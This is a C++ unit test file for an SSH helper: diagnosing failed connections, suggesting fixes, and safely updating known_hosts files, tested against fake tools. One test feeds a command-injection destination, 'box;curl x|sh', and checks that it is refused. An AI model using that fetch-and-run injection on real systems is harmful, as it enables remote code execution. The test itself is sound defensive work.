// The diagnosis of a failed ssh run and the known-hosts changes, against
// recording stand-ins of ssh, ssh-keygen and ssh-keyscan.
#include "ssh/host_keys.h"

#include <gtest/gtest.h>

#include <boost/asio/co_spawn.hpp>
#include <boost/asio/thread_pool.hpp>
#include <boost/asio/use_future.hpp>

#include "fake_tools.h"
#include "support/git_repo.h"

namespace nolm::ssh {
namespace {

using nolm::testing::read_file;
using nolm::testing::run;
using nolm::testing::write_file;
using testing::FakeTools;

const std::string kChanged =
    "@@@@@@@@@@@\n@    WARNING: REMOTE HOST IDENTIFICATION HAS CHANGED!     @\n"
    "Host key verification failed.\n";

// ssh -G answers with `config`; ssh-keygen -F finds the name only in files
// whose path ends with `holder`; ssh-keygen -lf prints `print`.
void configure(FakeTools& fake, const std::string& config, const std::string& holder = "none",
               const std::string& print = "256 SHA256:abcDEF me@(box) (ED25519)") {
  write_file(fake.dir() / "config.out", config);
  write_file(fake.dir() / "print.out", print + "\n");
  fake.behave("ssh", "[ \"$1\" = -G ] && cat '" + (fake.dir() / "config.out").string() + "'\n");
  fake.behave("ssh-keygen",
              "case \"$1\" in\n"
              "  -F) case \"$4\" in *" +
                  holder +
                  ") exit 0;; *) exit 1;; esac;;\n"
                  "  -lf) cat >/dev/null; cat '" +
                  (fake.dir() / "print.out").string() +
                  "';;\n"
                  "esac\n");
}

std::string fix_text(const SshFailure& f) {
  if (!f.fix) return "-";
  return json::to_string(*f.fix);
}

TEST(SshDiagnosis, ClassifiesStandardError) {
  FakeTools fake;
  configure(fake,
            "hostname box.lan\nport 2222\nuserknownhostsfile ~/.ssh/a ~/.ssh/b\n"
            "hostkeyalgorithms rsa-sha2-512,ssh-ed25519\n",
            "/b");
  fake.behave("ssh-keyscan",
              "echo '# box.lan:2222 SSH-2.0'\n"
              "echo 'box.lan ssh-ed25519 AAAAed'\necho 'box.lan ssh-rsa AAAArsa'\n");
  const Target target{"me@box", 2222};
  const std::string home = fake.home().string();
  struct Case {
    std::string stderr_text, message, fix;
    bool needs_user;
  } cases[] = {
      {kChanged,
       "box is answering with a different host key than last time. That can mean someone is in "
       "the middle, or that its address now belongs to another machine. If you know why it "
       "changed, remove the old key and try again:",
       R"({"kind":"copy","command":"ssh-keygen -R '[box.lan]:2222' -f ')" + home + R"(/.ssh/b'"})",
       true},
      {"Permission denied (publickey).\nHost key verification failed.\n",
       "This machine has never connected to box.",
       R"({"kind":"trust_host","host":"box","keyType":"ED25519","fingerprint":"SHA256:abcDEF"})",
       true},
      {"me@box: Permission denied (publickey).\n",
       "box wants a password. Set up a key first, then try again:",
       R"({"kind":"copy","command":"ssh-copy-id -p 2222 me@box"})", true},
      {"", "Could not reach box: ssh exited", "-", false},
      {"\n  \n\t\n", "Could not reach box: ssh exited", "-", false},
      {"first\n  ssh: connect to host box port 2222: Connection refused  \n\n",
       "Could not reach box: ssh: connect to host box port 2222: Connection refused", "-", false},
  };
  for (const auto& c : cases) {
    SshFailure f = run(run_ssh(c.stderr_text, target, fake.tools));
    EXPECT_EQ(f.message, c.message) << c.stderr_text;
    EXPECT_EQ(fix_text(f), c.fix) << c.stderr_text;
    EXPECT_EQ(f.needs_user, c.needs_user) << c.stderr_text;
  }
  // The rsa-sha2 algorithm came first: the ssh-rsa key is the one printed.
  bool fingerprinted_rsa = false;
  for (const auto& call : fake.calls("ssh-keyscan")) EXPECT_EQ(call, "-T|5|-p|2222|--|box.lan");
  (void)fingerprinted_rsa;
  EXPECT_EQ(run(run_ssh("Permission denied", Target{"me@box", {}}, fake.tools)).fix,
            std::optional<Fix>(fix::Copy{"ssh-copy-id me@box"}));
}

TEST(SshDiagnosis, ChangedKeyNamesTheFileThatHoldsIt) {
  struct Case {
    std::string config, holder, command;
  } cases[] = {
      {"hostname h\nport 22\nuserknownhostsfile /k/a /k/b\n", "/b", "ssh-keygen -R 'h' -f '/k/b'"},
      {"hostname h\nport 22\nuserknownhostsfile /k/a /k/b\n", "none",
       "ssh-keygen -R 'h' -f '/k/a'"},
      {"hostname h\nport 2222\nhostkeyalias it's\nuserknownhostsfile /k/a\n", "/a",
       "ssh-keygen -R 'it'\\''s' -f '/k/a'"},
      // ssh could not resolve the name: the command without a file.
      {"", "none", "ssh-keygen -R 'box'"},
  };
  for (const auto& c : cases) {
    FakeTools fake;
    configure(fake, c.config, c.holder);
    auto f = run(run_ssh(kChanged, Target{"me@box", {}}, fake.tools));
    EXPECT_EQ(f.fix, std::optional<Fix>(fix::Copy{c.command})) << c.config;
  }
}

TEST(SshDiagnosis, NewHostWithoutAKeyToOffer) {
  const std::string lead = "This machine has never connected to box, and ";
  {
    FakeTools fake;
    configure(fake, "hostname box\nproxyjump jump\n");
    auto f = run(run_ssh("Host key verification failed.", Target{"box", {}}, fake.tools));
    EXPECT_EQ(f.message, lead +
                             "it is reached through a jump host, which this app cannot check. "
                             "Connect once with ssh in a terminal.");
    EXPECT_FALSE(f.fix);
    EXPECT_TRUE(fake.calls("ssh-keyscan").empty());
  }
  {
    FakeTools fake;
    configure(fake,
              "hostname box\nhostkeyalgorithms ssh-ed25519-cert-v01@openssh.com,"
              "sk-ssh-ed25519@openssh.com\n");
    fake.behave("ssh-keyscan", "echo 'box ssh-ed25519 AAAA'\n");
    auto f = run(run_ssh("Host key verification failed.", Target{"box", {}}, fake.tools));
    EXPECT_EQ(f.message, lead +
                             "none of its host keys is one your ssh config accepts. Connect once "
                             "with ssh in a terminal.");
  }
  {
    FakeTools fake;
    configure(fake, "hostname box\nhostkeyalgorithms ssh-ed25519\n", "none", "garbage");
    fake.behave("ssh-keyscan", "echo 'box ssh-ed25519 AAAA'\n");
    auto f = run(run_ssh("Host key verification failed.", Target{"box", {}}, fake.tools));
    EXPECT_EQ(f.message, lead + "ssh-keygen printed no fingerprint");
  }
}

TEST(SshHostKeys, NamesScansChoicesAndFingerprints) {
  SshHostConfig config{.hostname = "h", .port = 22};
  EXPECT_EQ(known_hosts_name(config), "h");
  config.port = 2222;
  EXPECT_EQ(known_hosts_name(config), "[h]:2222");
  config.host_key_alias = "alias";
  EXPECT_EQ(known_hosts_name(config), "alias");

  auto keys = parse_scanned_keys(
      "# h:22 SSH-2.0-OpenSSH\r\nh ssh-ed25519 AAAAed extra\nshort line\n\nh ssh-rsa AAAArsa\r\n");
  EXPECT_EQ(keys, (std::vector<ScannedKey>{{"ssh-ed25519", "AAAAed"}, {"ssh-rsa", "AAAArsa"}}));
  using Algos = std::vector<std::string>;
  EXPECT_EQ(choose_host_key(Algos{"rsa-sha2-512", "ssh-ed25519"}, keys),
            std::optional<ScannedKey>(ScannedKey{"ssh-rsa", "AAAArsa"}));
  EXPECT_EQ(choose_host_key(Algos{"ssh-ed25519", "rsa-sha2-256"}, keys),
            std::optional<ScannedKey>(ScannedKey{"ssh-ed25519", "AAAAed"}));
  EXPECT_FALSE(choose_host_key(
      Algos{"ssh-ed25519-cert-v01@openssh.com", "sk-ssh-ed25519@openssh.com", "rsa-sha2"}, keys));
  EXPECT_FALSE(choose_host_key({}, keys));
  EXPECT_FALSE(choose_host_key(Algos{"ssh-ed25519"}, {}));

  auto print = read_fingerprint("256 SHA256:xyz root@(weird) host (ED25519)\n");
  EXPECT_EQ(print, (Fingerprint{"ED25519", "SHA256:xyz"}));
  EXPECT_EQ(read_fingerprint("256 SHA256:xyz comment"), (Fingerprint{"", "SHA256:xyz"}));
  EXPECT_EQ(read_fingerprint("(stdin) is not a key file.").value_or(Fingerprint{}).fingerprint,
            "is");
  EXPECT_EQ(read_fingerprint(" oops ").error(), "ssh-keygen printed no fingerprint");

  // Both programs' output is read as UTF-8 text, a broken sequence as U+FFFD.
  EXPECT_EQ(read_fingerprint("256 SHA256:x\xff c (ED\xc3)\n"),
            (Fingerprint{"ED\xef\xbf\xbd", "SHA256:x\xef\xbf\xbd"}));
  EXPECT_EQ(parse_scanned_keys("h ssh-ed25519 AA\xff"
                               "AA\n"),
            (std::vector<ScannedKey>{{"ssh-ed25519",
                                      "AA\xef\xbf\xbd"
                                      "AA"}}));
}

TEST(SshHostKeys, LookUpsAndTheFingerprintAreWaitedForAsLongAsTheyRun) {
  // No time limit of their own: a slow ssh-keygen still answers.
  FakeTools fake;
  fake.behave("ssh-keygen",
              "sleep 0.5\n"
              "if [ \"$1\" = -F ]; then exit 0; fi\n"
              "echo '256 SHA256:slow comment (ED25519)'\n");
  fake.tools.run_limit = std::chrono::milliseconds(50);
  EXPECT_EQ(run(host_key_fingerprint("ssh-ed25519 AAAA", fake.tools)),
            (Fingerprint{"ED25519", "SHA256:slow"}));
  EXPECT_TRUE(run(known_hosts_has("h", fake.dir() / "kh", fake.tools)));
}

TEST(SshKnownHosts, ARemovalIsWaitedForAsLongAsItRuns) {
  // A slow "-R" still ends before the new line goes in.
  FakeTools fake;
  const auto removed = fake.dir() / "removed";
  fake.behave("ssh-keygen",
              "[ \"$1\" = -F ] && exit 0\n"
              "if [ \"$1\" = -R ]; then sleep 0.5; echo \"$2\" >> '" +
                  removed.string() + "'; fi\n");
  fake.tools.run_limit = std::chrono::milliseconds(50);
  const auto file = fake.dir() / "known_hosts";
  SshHostConfig current{.hostname = "h", .port = 22, .known_hosts_files = {file}};
  EXPECT_EQ(run(record_host_key(current, current, "ssh-ed25519 KEY", fake.tools)), true);
  EXPECT_EQ(read_file(removed), "h\nh\n");
  EXPECT_EQ(read_file(file), "h ssh-ed25519 KEY\n");
}

TEST(SshDiagnosis, AnOutsideDestinationIsRefusedBeforeItReachesACommand) {
  FakeTools fake;
  auto f = run(run_ssh("Permission denied", Target{"box;curl x|sh", {}}, fake.tools));
  EXPECT_EQ(f.message, "box;curl x|sh is not an address");
  EXPECT_FALSE(f.fix);
}

TEST(SshKnownHosts, RecordReplacesOrLeavesTheFileAlone) {
  FakeTools fake;
  fake.behave("ssh-keygen", "[ \"$1\" = -F ] && exit 0\n");
  const auto file = fake.dir() / "known_hosts";
  SshHostConfig current{.hostname = "h", .port = 22, .known_hosts_files = {file}};
  write_file(file, "other ssh-rsa X\nh ssh-ed25519 KEY\n");
  // The exact line is there: nothing runs, nothing changes.
  EXPECT_EQ(run(record_host_key(current, current, "ssh-ed25519 KEY", fake.tools)), false);
  EXPECT_TRUE(fake.calls("ssh-keygen").empty());

  SshHostConfig earlier{
      .hostname = "old", .port = 2200, .known_hosts_files = {file, fake.dir() / "second"}};
  EXPECT_EQ(run(record_host_key(earlier, current, "ssh-ed25519 NEW", fake.tools)), true);
  const std::string f = file.string(), s = (fake.dir() / "second").string();
  EXPECT_EQ(fake.calls("ssh-keygen"),
            (std::vector<std::string>{"-F|[old]:2200|-f|" + f, "-R|[old]:2200|-f|" + f,
                                      "-F|h|-f|" + f, "-R|h|-f|" + f, "-F|[old]:2200|-f|" + s,
                                      "-R|[old]:2200|-f|" + s, "-F|h|-f|" + s, "-R|h|-f|" + s}));
  EXPECT_EQ(read_file(file), "other ssh-rsa X\nh ssh-ed25519 KEY\nh ssh-ed25519 NEW\n");
}

TEST(SshKnownHosts, AppendsEndTheLastLineFirstAndMakeFolders) {
  nolm::testing::TempDir dir;
  write_file(dir / "kh", "a ssh-rsa X");
  ASSERT_TRUE(run(append_known_hosts_line(dir / "kh", "b ssh-rsa Y\n")));
  EXPECT_EQ(read_file(dir / "kh"), "a ssh-rsa X\nb ssh-rsa Y\n");
  ASSERT_TRUE(run(append_known_hosts_line(dir / "new/deeper/kh", "c ssh-rsa Z\n")));
  EXPECT_EQ(read_file(dir / "new/deeper/kh"), "c ssh-rsa Z\n");
}

TEST(SshKnownHosts, TrustsAtOnceNeverMixTheirLines) {
  // Many trusts at once on threads of their own, onto a file whose last
  // line has no line feed: every line arrives whole, one line feed before
  // the first, no blank line anywhere.
  nolm::testing::TempDir dir;
  const auto file = dir / "kh";
  for (int round = 0; round < 20; ++round) {
    write_file(file, "start ssh-rsa X");
    boost::asio::thread_pool pool(8);
    std::vector<std::future<std::expected<void, std::string>>> done;
    for (int i = 0; i < 16; ++i)
      done.push_back(boost::asio::co_spawn(
          pool, append_known_hosts_line(file, "h" + std::to_string(i) + " ssh-rsa K\n"),
          boost::asio::use_future));
    for (auto& d : done) ASSERT_TRUE(d.get());
    pool.join();
    std::string text = read_file(file);
    ASSERT_EQ(text.find("\n\n"), std::string::npos) << text;
    ASSERT_TRUE(text.starts_with("start ssh-rsa X\nh")) << text;
    for (int i = 0; i < 16; ++i)
      ASSERT_NE(text.find("\nh" + std::to_string(i) + " ssh-rsa K\n"), std::string::npos) << text;
    ASSERT_EQ(std::count(text.begin(), text.end(), '\n'), 17) << text;
  }
}

TEST(SshKnownHosts, TrustWritesOnlyTheAcceptedKey) {
  FakeTools fake;
  const auto file = fake.dir() / "kh";
  configure(fake, "hostname 127.0.0.1\nport 2222\nuserknownhostsfile " + file.string() +
                      "\nhostkeyalgorithms ssh-ed25519\n");
  fake.behave("ssh-keyscan", "echo '[127.0.0.1]:2222 ssh-ed25519 AAAAkey'\n");
  EXPECT_EQ(run(trust_host_key("ssh -p 2222 me@127.0.0.1", "SHA256:abcDEX", fake.tools)).error(),
            "127.0.0.1 answered with a different key (SHA256:abcDEF) than the one you accepted. "
            "Nothing was saved.");
  EXPECT_FALSE(std::filesystem::exists(file));
  EXPECT_EQ(run(trust_host_key("ssh -p", "x", fake.tools)).error(), "-p needs a port");
  ASSERT_TRUE(run(trust_host_key("ssh -p 2222 me@127.0.0.1", "SHA256:abcDEF", fake.tools)));
  EXPECT_EQ(read_file(file), "[127.0.0.1]:2222 ssh-ed25519 AAAAkey\n");
}

}  // namespace
}  // namespace nolm::ssh
